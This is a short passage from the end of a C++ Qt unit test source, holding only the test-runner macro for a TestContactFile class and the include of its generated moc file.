QTEST_GUILESS_MAIN(TestContactFile)
#include "tst_contactfile.moc"
